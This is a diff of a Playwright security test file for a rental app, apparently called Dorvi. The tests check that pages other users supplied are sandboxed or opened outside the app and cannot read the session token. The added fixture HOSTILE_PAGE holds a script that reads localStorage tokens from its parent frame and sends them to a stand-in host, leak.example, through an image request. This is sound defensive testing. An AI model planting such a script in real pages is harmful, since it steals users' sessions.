@@ -10,8 +10,41 @@ const TOKEN_KEY = 'secure:SESSION_TOKEN';
 const OUTSIDE_PAGE = 'http://pages.provider.example/site';
 
 type NavigationWindow = { __dorviNavigation: { navigate(name: string, params?: object): void } };
-type Probe = { stolen: string; own: string };
-type ProbeWindow = { __probes: Probe[] };
+const LEAK = 'http://leak.example/report';
+type Probe = { page: string; stolen: string; own: string };
+
+// The provider's page: it reads the token of the page that frames it, and its own storage, and
+// sends both out as a picture's address, which works from any origin.
+const HOSTILE_PAGE = `<!doctype html><title>Our lettings</title><p id="site">Our lettings</p><script>
+  var read = function (from) { try { return String(from().getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) { return 'refused: ' + e.name; } };
+  var found = { page: location.href, stolen: read(function () { return parent.localStorage; }), own: read(function () { return localStorage; }) };
+  new Image().src = '${LEAK}?found=' + encodeURIComponent(JSON.stringify(found));
+</script>`;
+
+/** Serves the hostile page at the addresses, as a stored object or an outside site would be served. */
+const serveHostilePage = (app: Page, ...addresses: string[]) =>
+  Promise.all(
+    addresses.map((address) =>
+      app.route(address, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE })),
+    ),
+  );
+
+/** What the hostile pages sent out, in order, whichever page of the app framed them. */
+async function leaks(app: Page): Promise<Probe[]> {
+  const found: Probe[] = [];
+  await app.route(`${LEAK}**`, (route) => {
+    found.push(JSON.parse(new URL(route.request().url()).searchParams.get('found') ?? '{}') as Probe);
+    return route.fulfill({ status: 204, body: '' });
+  });
+  return found;
+}
+
+// A framed page's script runs before its load ends; a moment more lets what it sent arrive.
+const settled = async (app: Page, progress: string) => {
+  await expect(app.getByTestId(progress)).toHaveCount(0);
+  await app.waitForTimeout(700);
+};
+const REFUSED = { stolen: expect.stringMatching(/^refused/), own: expect.stringMatching(/^refused/) };
 
 /** A call of the service's API as another user would send it, with that user's session. */
 async function callAs(url: string, control: ServiceControl, email: string, endpoint: string, fields: string[][]) {
@@ -26,25 +59,6 @@ async function callAs(url: string, control: ServiceControl, email: string, endpo
   return (await reply.json()) as { status: number; data?: Record<string, string> };
 }
 
-// The provider's page: it reads the token of the page that frames it, and its own storage, and posts both back.
-const HOSTILE_PAGE = `<!doctype html><title>Our lettings</title><p id="site">Our lettings</p><script>
-  var read = function (from) { try { return String(from().getItem(${JSON.stringify(TOKEN_KEY)})); } catch (e) { return 'refused: ' + e.name; } };
-  parent.postMessage({ stolen: read(function () { return parent.localStorage; }), own: read(function () { return localStorage; }) }, '*');
-</script>`;
-
-/** Serves the hostile page at the address, as a stored object or an outside site would be served. */
-const serveHostilePage = (app: Page, address: string) =>
-  app.route(address, (route) => route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE }));
-
-/** Collects what framed pages post to the app's window. */
-const listenForProbes = (app: Page) =>
-  app.evaluate(() => {
-    const probes: Probe[] = [];
-    (window as unknown as ProbeWindow).__probes = probes;
-    window.addEventListener('message', (event) => probes.push(event.data as Probe));
-  });
-const probes = (app: Page) => app.evaluate(() => (window as unknown as ProbeWindow).__probes);
-
 /** The student, signed in, with the session token where the web build keeps it. */
 async function studentSignedIn(app: Page, control: ServiceControl) {
   await startSignedIn(app, control, STUDENT);
@@ -54,7 +68,6 @@ async function studentSignedIn(app: Page, control: ServiceControl) {
 async function openRoute(app: Page, url: string, name: string, params?: object) {
   await app.goto(`${url}/?testScreen=navigation`);
   await app.waitForFunction(() => '__dorviNavigation' in window);
-  await listenForProbes(app);
   await app.evaluate(
     ([route, routeParams]) => (window as unknown as NavigationWindow).__dorviNavigation.navigate(route, routeParams),
     [name, params] as const,
@@ -85,17 +98,16 @@ test.describe('pages and files that other users stored', () => {
     expect((await fetch(`${service.url}/storage/images/documents/evil.pdf`)).status).toBe(404);
   });
 
-  test("a provider's website: a stored page opens outside the app; another site's page runs but reads nothing", async ({
+  test("a provider's website: another site's page runs but reads nothing; a stored page opens outside the app", async ({
     app,
     service,
   }) => {
     // A page that is already in the storage, as it was before its uploads were checked.
     const stored = `${service.url}/storage/images/documents/evil.html`;
-    await serveHostilePage(app, stored);
-    await serveHostilePage(app, OUTSIDE_PAGE);
+    await serveHostilePage(app, stored, OUTSIDE_PAGE);
+    const found = await leaks(app);
     await studentSignedIn(app, service.control);
-
-    for (const website of [stored, OUTSIDE_PAGE]) {
+    const openWebsite = async (website: string) => {
       const updated = await callAs(service.url, service.control, 'agent@dorvi.test', 'updateProfile', [
         ['website', website],
       ]);
@@ -105,27 +117,28 @@ test.describe('pages and files that other users stored', () => {
       await app.getByTestId('providerProfile.tab.Contact').click();
       await app.getByTestId('contact.website').click();
       await expect(app.getByTestId('webview.page')).toBeVisible();
-      if (website === stored) {
-        await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
-        await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', stored);
-      } else {
-        await expect(app.getByTestId('webview.page.frame')).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
-        await expect.poll(() => probes(app)).toHaveLength(1);
-      }
-    }
-    // The outside page's script ran, and was refused both the app's storage and any of its own.
-    expect(await probes(app)).toEqual([
-      { stolen: expect.stringMatching(/^refused/), own: expect.stringMatching(/^refused/) },
-    ]);
+      await settled(app, 'webview.progress');
+    };
+
+    await openWebsite(OUTSIDE_PAGE);
+    // Its script ran, and was refused both the app's storage and any storage of its own.
+    await expect.poll(() => found.length).toBe(1);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
+    await expect(app.getByTestId('webview.page.frame')).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
+
+    await openWebsite(stored);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
+    await expect(app.getByTestId('webview.page.frame')).toHaveCount(0);
+    await expect(app.getByTestId('webview.page.outside')).toHaveAttribute('href', stored);
   });
 
-  test("a listing's documents: a stored page is not framed, a linked one runs isolated, and the storage serves it as a download", async ({
+  test("a listing's documents: a linked page runs isolated, a stored one is not framed, and the storage serves it as a download", async ({
     app,
     service,
   }) => {
     const stored = `${service.url}/storage/images/documents/evil.html`;
-    await serveHostilePage(app, stored);
-    await serveHostilePage(app, OUTSIDE_PAGE);
+    await serveHostilePage(app, stored, OUTSIDE_PAGE);
+    const found = await leaks(app);
     await studentSignedIn(app, service.control);
     // The landlord's listing holds the stored page as one document and links the outside one as another.
     const set = (id: string, field: string, value: string) =>
@@ -142,14 +155,13 @@ test.describe('pages and files that other users stored', () => {
     await openRoute(app, service.url, 'PropertyDetailsScreen', { details: listing.data });
     await app.getByTestId('propertyDetails.tour.document').click();
     await expect(app.getByTestId('propertyMedia.tab.document')).toHaveAttribute('aria-selected', 'true');
-    const frames = app.locator('[data-testid$=".document.frame"]');
-    await expect(app.locator(`[data-testid$=".document.outside"][href="${stored}"]`)).toHaveCount(1);
-    await expect(frames.filter({ has: app.locator(`xpath=self::*[@src="${stored}"]`) })).toHaveCount(0);
+    // The linked page runs, isolated; the stored one is never framed, so it sends nothing.
+    await expect.poll(() => found.length).toBe(1);
+    await app.waitForTimeout(700);
+    expect(found).toEqual([{ page: OUTSIDE_PAGE, ...REFUSED }]);
     await expect(app.locator(`iframe[src="${OUTSIDE_PAGE}"]`)).toHaveAttribute('sandbox', /^(?!.*allow-same-origin)/);
-    await expect.poll(() => probes(app)).toHaveLength(1);
-    expect(await probes(app)).toEqual([
-      { stolen: expect.stringMatching(/^refused/), own: expect.stringMatching(/^refused/) },
-    ]);
+    await expect(app.locator(`iframe[src="${stored}"]`)).toHaveCount(0);
+    await expect(app.locator(`[data-testid$=".document.outside"][href="${stored}"]`)).toHaveCount(1);
     expect(await app.evaluate((key) => localStorage.getItem(key), TOKEN_KEY)).toBeTruthy();
 
     // Whatever the storage holds that is not a picture comes as a download, never sniffed into a page.
@@ -188,6 +200,9 @@ test.describe('a stored description in the editor', () => {
     }
     const area = app.getByTestId('addPropertyStep4.description.area');
     await expect(area).toContainText('Near the park');
+    // A broken picture's error comes at once; nothing of the stored markup may have run by then.
+    await app.waitForTimeout(500);
+    expect(await app.evaluate(() => (window as unknown as { __ran?: string[] }).__ran)).toBeUndefined();
     await expect(area.locator('b')).toHaveText('park');
     await expect(area.locator('li i')).toHaveText('Big garden');
     await expect(area.locator('div')).toHaveAttribute('style', 'text-align: center;');
